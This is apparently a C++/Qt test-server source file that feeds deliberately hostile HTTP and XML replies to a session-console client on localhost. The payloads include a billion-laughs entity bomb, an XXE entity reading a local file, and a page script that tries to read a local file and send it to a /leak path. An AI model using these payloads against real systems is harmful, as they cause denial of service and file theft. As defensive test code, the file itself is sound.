/*
 * Serves the hostile HTTP replies. listen opens a localhost socket and accept wires each
 * connection's signals. readRequest buffers until the header ends and logs the target, then answer
 * picks either the sound reply or the one the current mode calls for. Mode, visitor and the target
 * log sit behind m_lock because the setters are called from another thread. m_received and
 * m_streams are keyed by socket and are cleared by that socket's disconnect handler. Streamed
 * replies (huge body, trickle) keep their progress in m_streams between signals.
 */
#include "HostileConnections.h"

#include <sys/socket.h>

#include <QTcpServer>
#include <QTcpSocket>
#include <QTimer>
#include <QUrl>

using Mode = HostileServer::Mode;

namespace {

// With 256 KB chunks the 200 MB body, which counts its opening tag, takes about 800 writes.
constexpr qint64 HugeBodyBytes = 200LL * 1024 * 1024;
constexpr qint64 HugeChunkBytes = 256 * 1024;
// The XML variant carries seven such fields, six guest fields plus the state, about 7 MB.
constexpr qsizetype HugeFieldBytes = 1024 * 1024;
const QByteArray Declaration = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>";
const QByteArray XmlType = "text/xml; charset=utf-8";
const QByteArray HtmlType = "text/html; charset=utf-8";

// Strips the query, so "/a/h_getsessao.asp?x=1" becomes "/a/h_getsessao.asp"; a target without '?'
// is returned whole.
QByteArray pathOf(const QByteArray& target) {
    const qsizetype mark = target.indexOf('?');
    return mark < 0 ? target : target.left(mark);
}

// Matched on the suffix, so whatever base path precedes it does not matter; this only picks the
// flavour of the hostile body.
bool isXmlRequest(const QByteArray& path) {
    return path.endsWith("xml.asp") || path.endsWith("/h_getsessao.asp");
}

QByteArray record(const QByteArray& fields) {
    return Declaration + "<root><record>" + fields + "</record></root>";
}

QByteArray sessionState(const QByteArray& state) {
    return record("<SitSessao>" + state + "</SitSessao>");
}

// Puts the same text into each of the six guest fields, so every field the console reads carries
// the payload.
QByteArray allFields(const QByteArray& text) {
    QByteArray fields;
    for (const char* name :
         {"GuestSessao", "EmailGuestSessao", "IPGuestSessao", "IDSessao", "DTISessao", "HRISessao"})
        fields += QByteArray("<") + name + ">" + text + "</" + name + ">";
    return fields;
}

// Each entity lolN holds ten references to lolN-1 and lol0 is "lol", so lol9 expands to 10^9
// copies, 3,000,000,000 bytes. The record references it seven times while the reply itself stays
// small.
QByteArray billionLaughs() {
    QByteArray doctype = "<!DOCTYPE root [<!ENTITY lol0 \"lol\">";
    for (int level = 1; level < 10; ++level)
        doctype += "<!ENTITY lol" + QByteArray::number(level) + " \"" +
                   ("&lol" + QByteArray::number(level - 1) + ";").repeated(10) + "\">";
    doctype += "]>";
    return Declaration + doctype + "<root><record>" + allFields("&lol9;") +
           "<SitSessao>&lol9;</SitSessao></record></root>";
}

QByteArray externalEntity(const QString& localFile) {
    const QByteArray url = QUrl::fromLocalFile(localFile).toEncoded();
    return Declaration + "<!DOCTYPE root [<!ENTITY x SYSTEM \"" + url + "\">]><root><record>" +
           allFields("&x;") + "<SitSessao>&x;</SitSessao></record></root>";
}

}  // namespace

HostileConnections::HostileConnections(const QString& localFile) : m_localFile(localFile) {}

// Port 0 lets the system choose a free port, read back through port(). The server is created here,
// so it belongs to the thread listen is invoked in.
void HostileConnections::listen() {
    m_server = new QTcpServer(this);
    connect(m_server, &QTcpServer::newConnection, this, &HostileConnections::accept);
    m_server->listen(QHostAddress::LocalHost, 0);
}

quint16 HostileConnections::port() const {
    return m_server->serverPort();
}

void HostileConnections::setMode(Mode mode) {
    QMutexLocker guard(&m_lock);
    m_mode = mode;
}

void HostileConnections::offerVisitor(const QString& name, const QString& session) {
    QMutexLocker guard(&m_lock);
    m_visitorName = name;
    m_visitorSession = session;
}

QList<QByteArray> HostileConnections::targets() const {
    QMutexLocker guard(&m_lock);
    return m_targets;
}

void HostileConnections::clearTargets() {
    QMutexLocker guard(&m_lock);
    m_targets.clear();
}

void HostileConnections::accept() {
    // Drains every pending connection, since one newConnection signal can stand for several.
    while (QTcpSocket* socket = m_server->nextPendingConnection()) {
        connect(socket, &QTcpSocket::readyRead, this, [this, socket] { readRequest(socket); });
        connect(socket, &QTcpSocket::disconnected, this, [this, socket] {
            // Dropping the socket's request buffer and stream entry here turns later feedHuge
            // calls and trickle ticks for it into no-ops.
            m_received.remove(socket);
            m_streams.remove(socket);
            socket->deleteLater();
        });
    }
}

// One request per connection: the answer always closes it (or never comes).
void HostileConnections::readRequest(QTcpSocket* socket) {
    QByteArray& received = m_received[socket];
    if (received.contains("\r\n\r\n"))
        return;  // the request is in; whatever else comes is ignored
    received += socket->readAll();
    if (!received.contains("\r\n\r\n"))
        return;
    // The target is the second word of "GET /path?q HTTP/1.1"; a malformed line yields an empty
    // target instead of failing.
    const QList<QByteArray> requestLine = received.left(received.indexOf("\r\n")).split(' ');
    const QByteArray target = requestLine.value(1);
    {
        QMutexLocker guard(&m_lock);
        // Logged before answering, so targets() also shows requests that the Silent and reset
        // modes never complete.
        m_targets << target;
    }
    answer(socket, target);
}

void HostileConnections::answer(QTcpSocket* socket, const QByteArray& target) {
    const QByteArray path = pathOf(target);
    Mode mode;
    {
        QMutexLocker guard(&m_lock);
        mode = m_mode;
    }
    // What the page script sends back is only recorded.
    if (path == "/beacon" || path == "/leak" || mode == Mode::Sound) {
        answerSound(socket, QString::fromLatin1(path));
        return;
    }
    answerHostile(socket, mode, target, isXmlRequest(path));
}

// Plays the working service: guest lookup and login return the offered visitor, the session query
// always reports EMATENDIMENTO, and any other path gets a plain page.
void HostileConnections::answerSound(QTcpSocket* socket, const QString& path) {
    if (path.endsWith(QLatin1String("/h_getguestxml.asp")) ||
        path.endsWith(QLatin1String("/h_loginxml.asp"))) {
        send(socket, 200, XmlType, guestDocument());
    } else if (path.endsWith(QLatin1String("/h_getsessao.asp"))) {
        send(socket, 200, XmlType, sessionState("EMATENDIMENTO"));
    } else {
        send(socket, 200, HtmlType, "<html><body>Bem-vindo</body></html>");
    }
}

void HostileConnections::answerHostile(QTcpSocket* socket, Mode mode, const QByteArray& target,
                                       bool xml) {
    const QByteArray type = xml ? XmlType : HtmlType;
    switch (mode) {
        case Mode::Sound:
        // Sound never arrives here because answer routes it to answerSound. Silent writes nothing
        // and leaves the connection open until the client gives up.
        case Mode::Silent:
            return;
        case Mode::ResetMidReply:
            resetMidReply(socket);
            return;
        case Mode::ServerError:
            send(socket, 500, HtmlType, "<html><body>Erro interno</body></html>");
            return;
        case Mode::RedirectLoop:
            // The Location is the request's own target with an empty body, so following it repeats
            // the same request.
            send(socket, 302, HtmlType, {}, "Location: " + target + "\r\n");
            return;
        case Mode::HugeBody:
            sendHuge(socket, xml);
            return;
        case Mode::Trickle:
            trickle(socket, xml ? guestDocument() : "<html><body>Bem-vindo</body></html>");
            return;
        case Mode::InvalidUtf8:
            send(socket, 200, type,
                 xml ? record(allFields("ANA \xff\xfe\xc3\x28 \xed\xa0\x80") +
                              "<SitSessao>\xc0\xaf</SitSessao>")
                     : "<html><body>Ol\xe1 \xff\xfe\xc3\x28</body></html>");
            return;
        case Mode::BillionLaughs:
            send(socket, 200, type, billionLaughs());
            return;
        case Mode::ExternalEntity:
            send(socket, 200, type, externalEntity(m_localFile));
            return;
        case Mode::HugeFields:
            send(socket, 200, type,
                 xml ? record(allFields(QByteArray(HugeFieldBytes, 'N')) + "<SitSessao>" +
                              QByteArray(HugeFieldBytes, 'S') + "</SitSessao>")
                     : "<html><body>" + QByteArray(HugeFieldBytes, 'P') + "</body></html>");
            return;
        case Mode::ScriptPage:
            // XML requests get an empty root, so polling finds no record while the page script
            // runs.
            if (xml)
                send(socket, 200, XmlType, Declaration + "<root/>");
            else
                send(socket, 200, HtmlType, scriptPage());
            return;
    }
}

void HostileConnections::send(QTcpSocket* socket, int status, const QByteArray& type,
                              const QByteArray& body, const QByteArray& extraHeaders) {
    // Content-Length matches the body exactly; Connection: close and disconnectFromHost end the
    // connection once the queued bytes are written.
    socket->write("HTTP/1.1 " + QByteArray::number(status) + " Hostile\r\nContent-Type: " + type +
                  "\r\nContent-Length: " + QByteArray::number(body.size()) + "\r\n" + extraHeaders +
                  "Connection: close\r\n\r\n" + body);
    socket->disconnectFromHost();
}

// A reset (not a close) mid-reply: lingering for zero seconds makes the close send RST.
void HostileConnections::resetMidReply(QTcpSocket* socket) {
    // Content-Length promises 100000 bytes but only the opening of a record follows.
    socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/xml\r\nContent-Length: 100000\r\n\r\n" +
                  Declaration + "<root><record><GuestSessao>ANA");
    // The flush and wait put the partial reply on the wire before the reset; abort would otherwise
    // discard it unsent.
    socket->flush();
    socket->waitForBytesWritten(1000);
    const linger reset{1, 0};
    setsockopt(int(socket->socketDescriptor()), SOL_SOCKET, SO_LINGER, &reset, sizeof reset);
    socket->abort();
}

void HostileConnections::sendHuge(QTcpSocket* socket, bool xml) {
    const QByteArray head =
        xml ? Declaration + "<root><record><GuestSessao>" : QByteArray("<html><body>");
    socket->write("HTTP/1.1 200 OK\r\nContent-Type: " + (xml ? XmlType : HtmlType) +
                  "\r\nContent-Length: " + QByteArray::number(HugeBodyBytes) + "\r\n\r\n" + head);
    // The opening tag counts toward HugeBodyBytes, so only the rest is left to stream.
    m_streams[socket].remaining = HugeBodyBytes - head.size();
    // Every bytesWritten tops the queue up again until remaining reaches zero.
    connect(socket, &QTcpSocket::bytesWritten, this, [this, socket] { feedHuge(socket); });
    feedHuge(socket);
}

// Keeps about a megabyte queued, so the body goes out as fast as the client reads it without
// ever being held whole here.
void HostileConnections::feedHuge(QTcpSocket* socket) {
    const auto stream = m_streams.find(socket);
    if (stream == m_streams.end())
        return;
    static const QByteArray chunk(HugeChunkBytes, 'A');
    // The loop stops once four 256 KB chunks, 1 MB, are queued. The last chunk is cut to what
    // remains, so exactly HugeBodyBytes go out.
    while (stream->remaining > 0 && socket->bytesToWrite() < 4 * HugeChunkBytes) {
        const qint64 size = std::min<qint64>(stream->remaining, HugeChunkBytes);
        socket->write(chunk.constData(), size);
        stream->remaining -= size;
    }
    if (stream->remaining == 0)
        socket->disconnectFromHost();
}

void HostileConnections::trickle(QTcpSocket* socket, const QByteArray& body) {
    // The full length is announced up front, so the client keeps waiting for the missing bytes.
    socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/xml\r\nContent-Length: " +
                  QByteArray::number(body.size()) + "\r\n\r\n");
    m_streams[socket].pending = body;
    // Parented to the socket, the timer is deleted with it. A 300-byte document takes five minutes
    // at one byte per tick.
    auto* timer = new QTimer(socket);
    connect(timer, &QTimer::timeout, this, [this, socket, timer] {
        const auto stream = m_streams.find(socket);
        // Stops once everything is sent or the disconnect handler has dropped the stream.
        if (stream == m_streams.end() || stream->pending.isEmpty()) {
            timer->stop();
            return;
        }
        socket->write(stream->pending.left(1));
        stream->pending.remove(0, 1);
    });
    timer->start(1000);
}

QByteArray HostileConnections::guestDocument() const {
    // Locked because offerVisitor runs on the test's thread. With no name the reply holds no
    // record at all. Name and session are escaped so a < or & in them cannot change the document's
    // structure.
    QMutexLocker guard(&m_lock);
    if (m_visitorName.isEmpty())
        return Declaration + "<root/>";
    return record("<GuestSessao>" + m_visitorName.toHtmlEscaped().toUtf8() +
                  "</GuestSessao><EmailGuestSessao>visitante@example.com</EmailGuestSessao>"
                  "<IPGuestSessao>10.0.0.5</IPGuestSessao><IDSessao>" +
                  m_visitorSession.toHtmlEscaped().toUtf8() +
                  "</IDSessao><DTISessao>01/02/2024</DTISessao><HRISessao>10:20</HRISessao>");
}

// Tries every way a page has to read a local file, and sends back whatever it gets. The beacon
// shows that the script ran at all.
QByteArray HostileConnections::scriptPage() const {
    // The URL is spliced into three script strings: a fetch, an XMLHttpRequest and an iframe. Each
    // hands what it reads to leak, whose /leak request then appears in targets.
    const QByteArray file = QUrl::fromLocalFile(m_localFile).toEncoded();
    return "<html><body><p>Bem-vindo</p><script>\n"
           "function leak(text) { fetch('/leak?d=' + encodeURIComponent(text)); }\n"
           "fetch('/beacon?ran=1');\n"
           "fetch('" +
           file +
           "').then(r => r.text()).then(leak).catch(() => {});\n"
           "try {\n"
           "  const x = new XMLHttpRequest();\n"
           "  x.onload = () => leak(x.responseText);\n"
           "  x.open('GET', '" +
           file +
           "');\n"
           "  x.send();\n"
           "} catch (e) {}\n"
           "const f = document.createElement('iframe');\n"
           "f.onload = () => { try { leak(f.contentDocument.body.innerText); } catch (e) {} };\n"
           "f.src = '" +
           file +
           "';\n"
           "document.body.appendChild(f);\n"
           "</script></body></html>";
}
